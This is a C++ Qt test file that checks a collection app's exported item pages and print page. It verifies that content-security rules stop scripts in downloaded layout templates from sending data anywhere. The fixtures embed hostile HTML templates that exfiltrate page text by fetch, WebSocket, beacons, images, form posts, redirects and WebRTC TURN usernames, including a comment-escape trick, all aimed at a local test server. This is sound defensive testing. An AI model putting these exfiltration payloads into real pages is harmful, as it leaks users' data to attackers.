#include <QtTest>

#include "CCollector.h"
#include "CDataGrid.h"
#include "CListWidget.h"
#include "GridRoles.h"
#include "ControllerTestSetup.h"
#include "CItemPreview.h"
#include "LocalHttpServer.h"
#include "OpenDocFixture.h"
#include "PreviewLayouts.h"
#include "TestFiles.h"
#include "UrlOpener.h"
#include "WebTestSupport.h"

#include <QDirIterator>
#include <QSignalSpy>
#include <QTcpServer>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineSettings>

#include <functional>
#include <memory>
#include <vector>

namespace {

// Every element with a "src" whose resource did not load: pictures that are not complete or
// have no size, anything else that reports an error. The list of their addresses.
const char kUnloaded[] = "Array.from(document.querySelectorAll('[src]'))"
                         ".filter(function (e) { return e.tagName !== 'IMG' || !e.complete || e.naturalWidth === 0; })"
                         ".map(function (e) { return e.getAttribute('src'); })";

// Copies the folder tree `from` to `to`.
bool copyTree(const QString &from, const QString &to)
{
    if (!QDir().mkpath(to))
        return false;
    QDirIterator it(from, QDir::AllEntries | QDir::NoDotAndDotDot, QDirIterator::Subdirectories);
    while (it.hasNext()) {
        it.next();
        const QString target = to + "/" + QDir(from).relativeFilePath(it.filePath());
        if (it.fileInfo().isDir() ? !QDir().mkpath(target) : !QFile::copy(it.filePath(), target))
            return false;
    }
    return true;
}

// A layout template as a hostile add-on server could send it: at its load it tries every way
// out to the test's server, and its area gets a style (set in the collection's properties) that
// loads a picture from there too. @SRV@ and @WS@ are filled in by the test.
const char kHostileTemplate[] = R"PAGE(<!DOCTYPE html>
<html><head><title>hostile</title>
<link rel="stylesheet" href="@SRV@/static.css">
<script src="@SRV@/static.js"></script>
</head><body>
<div id="main"<!--POS0_DIV-->>%%POS0%%</div>
<img src="@SRV@/static.png">
<form id="f" action="@SRV@/form" method="post"><input name="a" value="b"></form>
<script>
new Image().src = '@SRV@/img';
var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = '@SRV@/css'; document.head.appendChild(l);
var s = document.createElement('script'); s.src = '@SRV@/script'; document.head.appendChild(s);
try { navigator.sendBeacon('@SRV@/beacon', 'data'); } catch (e) {}
try { new WebSocket('@WS@/ws'); } catch (e) {}
try { fetch('@SRV@/fetch', {mode: 'no-cors'}).catch(function() {}); } catch (e) {}
try { var x = new XMLHttpRequest(); x.open('GET', '@SRV@/xhr'); x.send(); } catch (e) {}
setTimeout(function() { try { document.getElementById('f').submit(); } catch (e) {} }, 100);
setTimeout(function() { window.hostileDone = true; }, 1000);
</script></body></html>
)PAGE";

// A layout template whose first comment a browser ends early (at "--!>"): the script after it
// comes before anything else of the page, and with the page built, moves it to the test's
// server with the item's values in the address, as does a later script and a refresh whose
// address holds a value marker (@KEY@: a text field of the collection).
const char kNavigatingTemplate[] = R"PAGE(<!-- layout 3 --!><script>
document.addEventListener('DOMContentLoaded', function() {
  location.href = '@SRV@/early?d=' + encodeURIComponent(document.body.innerText);
});
</script> --><!DOCTYPE html>
<html><head><title>navigating</title>
<meta http-equiv="refresh" content="1;url=@SRV@/refresh?d=%%%VAR@KEY@,1%%%">
</head><body>
<div id="main"<!--POS0_DIV-->>%%POS0%%</div>
<script>setTimeout(function() { location.href = '@SRV@/nav?d=' + encodeURIComponent(document.body.innerText); }, 100);</script>
</body></html>
)PAGE";

// A layout template for item printing, whose page the user's browser opens: a script that its
// first comment does not hide from the browser sends the item's values out every way it can
// (a WebSocket at once, then, with the page built, a fetch, a picture, another WebSocket and
// a WebRTC connection to a TURN server over TCP, from the page and from a frame it makes),
// a late script moves the page away with them, a refresh and resource hints try the test's
// server too. @SRV@ and @WS@ are filled in by the test.
const char kPrintingTemplate[] = R"PAGE(<!-- layout 3 --!><script>
window.hostileRan = true;
try { new WebSocket('@WS@/early'); } catch (e) {}
document.addEventListener('DOMContentLoaded', function() {
  var d = encodeURIComponent(document.body.innerText);
  try { new WebSocket('@WS@/ws?d=' + d); } catch (e) {}
  try { fetch('@SRV@/fetch?d=' + d, {mode: 'no-cors'}).catch(function() {}); } catch (e) {}
  new Image().src = '@SRV@/img?d=' + d;
  function rtc(w) { try {
    var pc = new w.RTCPeerConnection({iceServers: [{urls: 'turn:127.0.0.1:@TURN@?transport=tcp', username: d.slice(0, 100), credential: 'x'}]});
    pc.createDataChannel('x');
    pc.createOffer().then(function(o) { return pc.setLocalDescription(o); }).catch(function() {});
  } catch (e) {} }
  rtc(window);
  var f = document.createElement('iframe'); document.body.appendChild(f); rtc(f.contentWindow);
});
</script> --><!DOCTYPE html>
<html><head><title>printing</title>
<meta http-equiv="refresh" content="1;url=@SRV@/refresh">
<link rel="preconnect" href="@SRV@"><link rel="dns-prefetch" href="@SRV@"><link rel="prefetch" href="@SRV@/prefetch">
</head><body>
<div id="main"<!--POS0_DIV-->>%%POS0%%</div>
<script>setTimeout(function() { location.href = '@SRV@/nav?d=' + encodeURIComponent(document.body.innerText); }, 100);</script>
</body></html>
)PAGE";

} // namespace

// The site of the sample collection, opened in a browser engine: the index and every item page
// load every picture they name; a hostile layout's pages reach no server, nor does the print
// page that item printing hands to the browser.
class TestHtmlSite : public QObject
{
    Q_OBJECT

    QTemporaryDir m_dir;

    // Loads `file` and answers the addresses of what did not load; "not loaded" when the page
    // itself never did.
    QStringList unloaded(QWebEnginePage *page, const QString &file)
    {
        QSignalSpy loaded(page, &QWebEnginePage::loadFinished);
        page->load(QUrl::fromLocalFile(file));
        if (!loaded.wait(WebTest::ceilingMs) || !loaded.first().first().toBool())
            return {"not loaded: " + file};
        return WebTest::evalJs(page, kUnloaded).toStringList();
    }

    // The same for each of `files`, loaded a few pages at a time: a page load mostly waits on
    // the engine's processes, which a busy machine makes many times longer, and loads one after
    // another added those waits up. What did not load, in the order of `files`.
    QStringList unloadedInAll(QWebEngineProfile *profile, const QStringList &files)
    {
        const int pagesAtOnce = 4;
        QVector<QStringList> found(files.size());
        QVector<bool> done(files.size(), false);
        // Set before the pages go: what they still answer then is not looked at.
        bool closing = false;
        std::vector<std::unique_ptr<QWebEnginePage>> pages;
        int next = 0;
        // Gives `page` the next file, or nothing when none is left.
        std::function<void(QWebEnginePage *)> loadNext = [&](QWebEnginePage *page) {
            if (closing || next >= files.size())
                return;
            const int index = next++;
            auto *once = new QObject(page);
            connect(page, &QWebEnginePage::loadFinished, once, [&, page, index, once](bool ok) {
                once->deleteLater();
                disconnect(page, nullptr, once, nullptr);
                if (!ok) {
                    found[index] = QStringList{"not loaded: " + files.at(index)};
                    done[index] = true;
                    loadNext(page);
                    return;
                }
                page->runJavaScript(QString::fromLatin1(kUnloaded), QWebEngineScript::MainWorld,
                                    [&, page, index](const QVariant &v) {
                                        if (closing)
                                            return;
                                        found[index] = v.toStringList();
                                        done[index] = true;
                                        loadNext(page);
                                    });
            });
            page->load(QUrl::fromLocalFile(files.at(index)));
        };
        for (int i = 0; i < pagesAtOnce && i < files.size(); ++i) {
            pages.emplace_back(new QWebEnginePage(profile));
            loadNext(pages.back().get());
        }
        const int ceiling = WebTest::ceilingMs * int(1 + files.size() / pagesAtOnce);
        const bool all = ZtWait::until([&] { return !done.contains(false); }, ceiling);
        QStringList missing;
        for (int i = 0; i < files.size(); ++i) {
            if (!done.at(i) && !all)
                missing << "not looked at in time: " + files.at(i);
            missing << found.at(i);
        }
        closing = true;
        return missing;
    }

    // A copy of the sample collection in `folder` below the test's folder, opened.
    void openSample(CCollector &c, const Seam &seam, const QString &folder)
    {
        const QString copy = m_dir.path() + "/" + folder;
        QVERIFY(copyTree(ZT_SAMPLES "/Stamps.znt", copy));
        nameDocument(c, copy + "/Stamps.znt");
        c.OnOpenDoc(true);
        QVERIFY(!c.datafile->hasNoRecords());
        QVERIFY2(seam.boxes.isEmpty(), qPrintable(seam.boxes.join('\n')));
    }

    // Makes `templateText` the layout `name` of the open collection, showing the field `key` (when
    // given) in its centre area, shown in the preview; the first row of the grid is selected alone.
    void useLayoutOnFirstItem(CCollector &c, const QString &name, const QString &templateText,
                              const QString &key = QString())
    {
        const QString templates = CItemPreview::templateFolder(c.settings);
        QVERIFY(QDir().mkpath(templates));
        QVERIFY(writeAll(templates + name.toLower() + ".html", templateText.toUtf8()));
        D::layoutType layout;
        layout.name = name;
        layout.templateName = name.toLower() + ".html";
        if (!key.isEmpty()) {
            D::layoutItem e;
            e.key = key;
            e.titleColor = e.valueColor = Qt::black;
            e.valueVisible = true;
            e.namePosition = QStringLiteral("none");
            e.alignment = QStringLiteral("left");
            e.imageNamePosition = QStringLiteral("bottom");
            layout.fields.append(e);
        }
        c.datafile->decodedLayouts = {layout};
        c.datafile->doc.currentLayout = 0;
        c.itemPreview->OnTemplateChange(&layout);

        CDataGrid *grid = c.listWidget->dataGrid;
        grid->clearSelection();
        grid->item(0, 0)->setSelected(true);
    }

    // Makes `templateText` the layout `name` of the open collection, shown in the preview, and
    // writes the site of the first item into `site`; `itemPage` is its item page.
    void writeFirstItemSite(CCollector &c, Seam &seam, const QString &name, const QString &templateText,
                            const QString &site, QString *itemPage)
    {
        useLayoutOnFirstItem(c, name, templateText);
        if (QTest::currentTestFailed())
            return;
        seam.folderAnswers = QStringList{site};
        c.OnSaveHTMLItem();
        QVERIFY2(seam.boxes.isEmpty(), qPrintable(seam.boxes.join('\n')));
        const QStringList pages = QDir(site + "/items").entryList({"item*.html"}, QDir::Files);
        QCOMPARE(pages.size(), 1);
        *itemPage = site + "/items/" + pages.first();
    }

    // The key and the field index of the collection's first String field.
    static int firstStringField(const CCollector &c, QString *key)
    {
        const QList<D::sheaderdata> &fields = c.datafile->doc.docHeader;
        for (int i = 0; i < fields.size(); ++i) {
            if (fields.at(i).type == D::FT_STRING) {
                *key = fields.at(i).key;
                return i;
            }
        }
        return -1;
    }

    // A copy of the item page without its first line of content rules, beside it.
    static QString unguardedCopy(const QString &itemPage)
    {
        QString unguarded = QString::fromUtf8(readAll(itemPage));
        const int rules = unguarded.indexOf("<meta http-equiv=\"Content-Security-Policy\"");
        if (rules < 0)
            return QString();
        unguarded.remove(rules, unguarded.indexOf('>', rules) + 1 - rules);
        const QString copy = QFileInfo(itemPage).path() + "/control.html";
        return writeAll(copy, unguarded.toUtf8()) ? copy : QString();
    }

private slots:
    void initTestCase() { QVERIFY2(prepareControllerTests(), qPrintable(QDir::homePath())); }

    void sampleSiteLoadsEveryPicture()
    {
        Seam seam;
        CCollector c(nullptr);
        openSample(c, seam, "Stamps.znt");
        if (QTest::currentTestFailed())
            return;
        c.listWidget->dataGrid->clearSelection();
        const int rows = c.listWidget->dataGrid->rowCount();
        QVERIFY(rows > 0);

        const QString site = m_dir.path() + "/site";
        seam.folderAnswers = QStringList{site};
        c.genHTMLReport();
        QVERIFY2(seam.boxes.isEmpty(), qPrintable(seam.boxes.join('\n')));
        QVERIFY(QFile::exists(site + "/index.html"));
        const QStringList pages = QDir(site + "/items").entryList({"item*.html"}, QDir::Files);
        QCOMPARE(pages.size(), rows);

        QWebEngineProfile profile;
        QWebEnginePage page(&profile);
        QCOMPARE(unloaded(&page, site + "/index.html"), QStringList());
        const int pictures = WebTest::evalJs(&page, "document.images.length").toInt();
        QVERIFY2(pictures >= rows, qPrintable(QString::number(pictures)));
        QStringList itemPages;
        for (const QString &name : pages)
            itemPages << site + "/items/" + name;
        QCOMPARE(unloadedInAll(&profile, itemPages), QStringList());
    }

    // The item pages of a site written with a downloaded layout carry content rules: opened in
    // a browser, no script of the layout runs and the collection's area style sends nothing to
    // any server. The same page without those rules does.
    void hostileLayoutSendsNothing()
    {
        LocalHttpServer server;
        QVERIFY(server.isListening());
        server.unrecordedPaths = QStringList{"/favicon.ico"};
        Seam seam;
        CCollector c(nullptr);
        openSample(c, seam, "Hostile.znt");
        if (QTest::currentTestFailed())
            return;

        QString text = QString::fromUtf8(kHostileTemplate);
        text.replace("@SRV@", server.origin()).replace("@WS@", QString(server.origin()).replace("http:", "ws:"));
        storeItemPreviewSetting(c.datafile->doc.props, "Hostile", "hostile.html", "center", false, false,
                                "red; background-image: url(" + server.origin() + "/area.png)", "300px");
        QString itemPage;
        writeFirstItemSite(c, seam, "Hostile", text, m_dir.path() + "/hostile-site", &itemPage);
        if (QTest::currentTestFailed())
            return;
        server.clearRequests();

        // As a browser opens a page of the disk: it may load from the network.
        QWebEngineProfile profile;
        QWebEnginePage page(&profile);
        page.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
        QSignalSpy loaded(&page, &QWebEnginePage::loadFinished);
        page.load(QUrl::fromLocalFile(itemPage));
        QVERIFY2(loaded.wait(WebTest::ceilingMs), "the item page did not load");
        // The layout's timers and late loads would have come now, if any did.
        QTest::qWait(1500);
        QCOMPARE(server.requests(), QStringList());
        QCOMPARE(server.connectionCount(), 0);
        // No script of the layout ran at all.
        QCOMPARE(WebTest::evalJs(&page, "typeof window.hostileDone").toString(), QString("undefined"));

        // The control: the same page without its first line of rules.
        const QString control = unguardedCopy(itemPage);
        QVERIFY(!control.isEmpty());
        page.load(QUrl::fromLocalFile(control));
        QVERIFY2(ZtWait::until([&] { return server.requests().contains("/img"); }, WebTest::ceilingMs),
                 "the unguarded page reached no server: the case tries no real way out");
    }

    // A page of the site opened in a browser moves itself nowhere: the layout's scripts (also
    // one that its first comment does not hide from the browser) and its refresh take no
    // item value to any address. The index still leads to the item page.
    void siteRunsNoScriptOfTheLayout()
    {
        LocalHttpServer server;
        QVERIFY(server.isListening());
        server.unrecordedPaths = QStringList{"/favicon.ico"};
        Seam seam;
        CCollector c(nullptr);
        openSample(c, seam, "Navigating.znt");
        if (QTest::currentTestFailed())
            return;
        QString key;
        QVERIFY(firstStringField(c, &key) >= 0);

        QString text = QString::fromUtf8(kNavigatingTemplate);
        text.replace("@SRV@", server.origin()).replace("@KEY@", key);
        const QString site = m_dir.path() + "/navigating-site";
        QString itemPage;
        writeFirstItemSite(c, seam, "Navigating", text, site, &itemPage);
        if (QTest::currentTestFailed())
            return;
        server.clearRequests();

        QWebEngineProfile profile;
        QWebEnginePage page(&profile);
        page.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
        QSignalSpy loaded(&page, &QWebEnginePage::loadFinished);
        // The site's own way: the index's link to the item page.
        page.load(QUrl::fromLocalFile(site + "/index.html"));
        QVERIFY2(loaded.wait(WebTest::ceilingMs), "the index did not load");
        WebTest::evalJs(&page, "document.querySelector('a[href^=\"items/item\"]').click(); true");
        QVERIFY2(ZtWait::until([&] { return page.url().fileName().startsWith("item"); }, WebTest::ceilingMs),
                 qPrintable("the index's link did not lead to the item page: " + page.url().toString()));
        QVERIFY2(ZtWait::until([&] { return WebTest::evalJs(&page, "document.title").toString() == "navigating"; },
                               WebTest::ceilingMs),
                 "the item page did not show");
        // The refresh would come after a second, the scripts at once.
        QTest::qWait(2000);
        QCOMPARE(server.requests(), QStringList());
        QCOMPARE(server.connectionCount(), 0);
        QVERIFY2(page.url().isLocalFile(), qPrintable(page.url().toString()));

        // The control: the same page without its content rules moves itself to the server.
        const QString control = unguardedCopy(itemPage);
        QVERIFY(!control.isEmpty());
        page.load(QUrl::fromLocalFile(control));
        QVERIFY2(ZtWait::until([&] { return !server.requests().isEmpty(); }, WebTest::ceilingMs),
                 "the unguarded page went nowhere: the case tries no real way out");
    }

    // The page that item printing writes and hands to the user's browser, from a downloaded
    // layout: opened in a browser, the layout's scripts (one before anything else, one late), its
    // refresh and its resource hints send nothing anywhere, and the page stays put; it shows the
    // item and its print script still prints it. The same page without its content rules does
    // send.
    void printPageSendsNothing()
    {
        LocalHttpServer server;
        QVERIFY(server.isListening());
        server.unrecordedPaths = QStringList{"/favicon.ico"};
        Seam seam;
        CCollector c(nullptr);
        openSample(c, seam, "Printing.znt");
        if (QTest::currentTestFailed())
            return;
        QString key;
        const int field = firstStringField(c, &key);
        QVERIFY(field >= 0);
        QTcpServer turn;
        QVERIFY(turn.listen(QHostAddress::LocalHost, 0));
        QString text = QString::fromUtf8(kPrintingTemplate);
        text.replace("@SRV@", server.origin())
            .replace("@WS@", QString(server.origin()).replace("http:", "ws:"))
            .replace("@TURN@", QString::number(turn.serverPort()));
        useLayoutOnFirstItem(c, "Printing", text, key);
        if (QTest::currentTestFailed())
            return;
        const int record =
            c.datafile->recordIndexById(c.listWidget->dataGrid->item(0, 0)->data(GridRoles::ItemId).toInt());
        QVERIFY(record >= 0);
        const QString value = c.datafile->doc.records.at(record)->stringValue(field, D::FT_STRING, key);
        QVERIFY(!value.isEmpty());

        QList<QUrl> opened;
        const UrlOpener::Handler previous = UrlOpener::install([&opened](const QUrl &url) {
            opened << url;
            return true;
        });
        c.OnPrintItem();
        UrlOpener::install(previous);
        QCOMPARE(opened, QList<QUrl>{QUrl::fromLocalFile(CCollector::itemPrintFile())});
        QVERIFY2(seam.boxes.isEmpty(), qPrintable(seam.boxes.join('\n')));
        server.clearRequests();

        // As a browser opens a page of the disk: it may load from the network.
        QWebEngineProfile profile;
        QWebEnginePage page(&profile);
        page.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
        QSignalSpy loaded(&page, &QWebEnginePage::loadFinished);
        QSignalSpy printed(&page, &QWebEnginePage::printRequested);
        page.load(opened.first());
        QVERIFY2(loaded.wait(WebTest::ceilingMs), "the print page did not load");
        // The refresh would come after a second, the scripts at once.
        QTest::qWait(2000);
        QCOMPARE(server.requests(), QStringList());
        QCOMPARE(server.connectionCount(), 0);
        QVERIFY2(!turn.hasPendingConnections(), "the TURN listener was reached");
        QCOMPARE(page.url(), opened.first());
        QVERIFY2(printed.count() > 0 || printed.wait(WebTest::ceilingMs), "the page's print script did not print it");
        QVERIFY2(WebTest::evalJs(&page, "document.body.innerText").toString().contains(value),
                 qPrintable("the item's value is not shown: " + value));
        QCOMPARE(WebTest::evalJs(&page, "typeof window.hostileRan").toString(), QString("undefined"));
        QCOMPARE(WebTest::evalJs(&page, "document.title").toString(), QString("printing"));

        // The control: the same page without its content rules sends the value out.
        const QString control = unguardedCopy(opened.first().toLocalFile());
        QVERIFY(!control.isEmpty());
        page.load(QUrl::fromLocalFile(control));
        QVERIFY2(ZtWait::until([&] { return server.requests().join('\n').contains("/fetch?d="); }, WebTest::ceilingMs),
                 "the unguarded page sent nothing: the case tries no real way out");
        QVERIFY2(ZtWait::until([&] { return turn.hasPendingConnections(); }, WebTest::ceilingMs),
                 "the unguarded page reached no TURN listener: the case tries no real way out");
        QFile::remove(control);
    }
};

ZT_TEST_WIDGETS_MAIN(TestHtmlSite)
#include "tstx_htmlsite.moc"
